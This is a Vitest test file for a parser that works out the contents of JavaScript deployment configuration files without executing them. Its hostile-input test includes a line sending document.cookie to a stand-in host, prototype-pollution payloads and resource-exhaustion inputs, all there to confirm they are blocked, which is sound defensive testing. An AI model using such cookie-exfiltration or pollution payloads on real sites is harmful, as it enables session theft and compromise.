import { expect, test, vi } from 'vitest';

import { readConfigFile } from './configFile';

test('what deployments write is worked out', () => {
    const config = readConfigFile(`
        /* A deployment */
        var subdomain = 'Blue.';
        var interfaceName = typeof interfaceConfig === 'undefined' ? 'none' : interfaceConfig.NAME;
        if (subdomain) {
            subdomain = subdomain.substr(0, subdomain.length - 1).split('.').join('_').toLowerCase() + '.';
        }
        var config = {
            hosts: { domain: 'meet.example', muc: 'conference.' + subdomain + 'meet.example' },
            bosh: '//meet.example/' + subdomain + 'http-bind',
            'p2p': { enabled: true, stunServers: [{ urls: \`stun:\${'meet.example'}:443\` }] },
            limit: -1 * 60,
            interfaceName,
            // testing: {},
        };
        config.p2p.enabled = !config.p2p.enabled;
        config['analytics'] = config.analytics || {};
        config.analytics.disabled = true;
        window.config.late = true;
        config.region ??= 'eu';
        if (config.hosts != null && config.nothing == null) config.rooms = ['a', 1].join('-') + [].join();
    `);

    expect(config).toEqual({
        hosts: { domain: 'meet.example', muc: 'conference.blue.meet.example' },
        bosh: '//meet.example/blue.http-bind',
        p2p: { enabled: false, stunServers: [{ urls: 'stun:meet.example:443' }] },
        limit: -60,
        interfaceName: 'none',
        analytics: { disabled: true },
        late: true,
        region: 'eu',
        rooms: 'a-1'
    });
});

test('what would have to be run is left out, and said', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const config: Record<string, any> = readConfigFile(`
        fetch('https://elsewhere.example/' + document.cookie);
        var config = {
            a: 1,
            now: Date.now(),
            hook: function () { return this; },
            __proto__: { polluted: true },
            ['constructor']: 2
        };
        config.constructor.prototype.polluted = true;
        for (;;) {}
        ({}).__proto__.polluted = true;
        config.text = 'x'; ${'config.text += config.text;'.repeat(40)}
        config.list = [1]; ${'config.list = [...config.list, ...config.list];'.repeat(40)}
        var nested = ['x']; ${'nested = [nested, nested];'.repeat(60)}
        config.plus = '' + nested;
        config.template = \`\${nested}\`;
        config[nested] = 1;
        config.less = nested < 1;
        config.minus = -nested;
        config.like = nested == 'x';
        config.joined = nested.join('');
        config.marked = [1, 2].join(nested);
        config.concat = 'x'.concat(nested);
    `);

    expect(Object.keys(config)).toEqual(['a', 'text', 'list']);
    expect(config.text.length + config.list.length).toBeLessThan(300_000);
    expect(({} as any).polluted).toBeUndefined();
    expect(warn.mock.calls[0].join(' ')).toContain('line 2 ');
    warn.mockRestore();
});

test.each([
    '<!DOCTYPE html><html></html>',
    'var config = 5;',
    'var other = {};',
    'var config = {',
    'var config = {}; config.self = config;',
    `var config = {}; ${'config = { a: config, b: config };'.repeat(40)}`,
    // Reading these to their ends would take minutes.
    `var config = {}; var a = 'x'; ${'a = a + a;'.repeat(16)}${"a.split('');".repeat(10_000)}`,
    `var config = {}; var o = {${Array.from({ length: 8000 }, (_, at) => `a${at}: 1`)}}; ${'({...o});'.repeat(10_000)}`
])('%.80s is no configuration', { timeout: 5000 }, source => {
    expect(() => readConfigFile(source)).toThrow();
});
